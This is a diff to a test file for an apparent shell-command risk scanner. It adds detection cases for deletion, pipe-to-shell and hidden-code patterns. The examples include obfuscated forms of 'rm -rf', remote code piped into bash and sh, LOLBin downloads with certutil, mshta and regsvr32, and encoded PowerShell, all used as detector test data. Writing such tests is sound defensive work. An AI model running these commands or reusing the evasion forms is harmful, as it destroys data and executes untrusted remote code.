@@ -14,6 +14,7 @@ const examples: Record<RiskId, Partial<Record<Finding['severity'], string[]>>> =
       'rm -Rv v',
       'rm -vr v',
       "r''m -rf v",
+      "$'\\x72m' -rf v",
       'r\\m "-r" v',
       'find v -delete',
       'find v -exec /bin/rm {} +',
@@ -50,7 +51,15 @@ const examples: Record<RiskId, Partial<Record<Finding['severity'], string[]>>> =
     ],
   },
   overwrite_redirect: { caution: ['echo a > C:\\a', 'echo a >"~/a"'] },
-  pipe_to_shell: { danger: ['curl a | tee b | sh', 'iex (irm a)', '$c.DownloadString(a) | iex'] },
+  pipe_to_shell: {
+    danger: [
+      'curl a | tee b | sh',
+      'iex (irm a)',
+      '$c.DownloadString(a) | iex',
+      'sh -c "$(curl -s a)"',
+      'bash <(wget -qO- a)',
+    ],
+  },
   hidden_code: { danger: [`powershell -ec ${'A'.repeat(16)}`, 'base64 -d a'], caution: ['A'.repeat(200)] },
   lolbin_download: { danger: ['certutil -urlcache a', 'mshta https://a', 'regsvr32 /s /i:http://a'] },
   read_secrets: {
@@ -128,6 +137,7 @@ test('everyday commands and pieces that stand too far apart have no finding', ()
     'rm -v a',
     'find . -name deleted',
     'git push -u origin c++',
+    'bash -lc "price=$(curl a)"',
     ' '.repeat(20_000),
   ];
   expect(harmless.filter((text) => inspect(text).length)).toEqual([]);
